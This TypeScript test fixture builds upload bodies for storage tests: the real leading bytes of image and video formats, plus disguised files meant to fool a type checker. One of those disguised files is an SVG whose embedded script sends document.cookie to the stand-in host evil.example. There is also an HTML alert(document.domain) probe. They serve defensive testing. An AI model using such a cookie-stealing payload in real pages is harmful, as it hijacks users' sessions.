// Upload bodies for storage tests: the leading bytes files of each type
// really begin with, written out here by hand (not taken from the checker
// under test), padded to any size. Some pretend to be what they are not.

const ascii = (text: string) => [...text].map((c) => c.charCodeAt(0));

/** An ISO media file's first box: its size, "ftyp", the major brand, a version, compatible brands. */
function ftyp(major: string, compatible: string[]): number[] {
  const size = 16 + 4 * compatible.length;
  return [0, 0, 0, size, ...ascii('ftyp'), ...ascii(major), 0, 0, 0, 0, ...compatible.flatMap(ascii)];
}

/** How files of each type the uploads accept begin. */
export const kLeadingBytes = {
  'image/jpeg': [0xff, 0xd8, 0xff, 0xe0, 0x00, 0x10, ...ascii('JFIF'), 0],
  'image/png': [0x89, ...ascii('PNG'), 0x0d, 0x0a, 0x1a, 0x0a, 0, 0, 0, 0x0d, ...ascii('IHDR')],
  'image/gif': ascii('GIF89a'),
  'image/webp': [...ascii('RIFF'), 0x24, 0, 0, 0, ...ascii('WEBPVP8 ')],
  // An iPhone photo, and a HEIF whose major brand is the general one.
  'image/heic': ftyp('heic', ['mif1', 'heic']),
  'image/heif': ftyp('mif1', ['mif1', 'heic']),
  'video/mp4': ftyp('isom', ['isom', 'iso2', 'avc1', 'mp41']),
} as const;

export type UploadType = keyof typeof kLeadingBytes;

/** Files that lie about what they are. */
export const kDisguised = {
  svgWithScript: ascii(
    '<svg xmlns="http://www.w3.org/2000/svg"><script>fetch("https://evil.example/"+document.cookie)</script></svg>',
  ),
  html: ascii('<!doctype html><html><body><script>alert(document.domain)</script></body></html>'),
  // A local file header: "PK\x03\x04".
  zip: [0x50, 0x4b, 0x03, 0x04, 0x14, 0, 0, 0, 0x08, 0, ...ascii('payload.html')],
} as const;

/** `head`, then filler bytes up to `size` (cut to `size` when `head` is longer). */
export function padded(head: readonly number[], size: number): Uint8Array<ArrayBuffer> {
  const out = new Uint8Array(size).fill(7);
  out.set(head.slice(0, size));
  return out;
}

/** A body of `size` bytes that begins as a file of `type` does. */
export function mediaBytes(type: UploadType, size = 64): Uint8Array<ArrayBuffer> {
  return padded(kLeadingBytes[type], size);
}
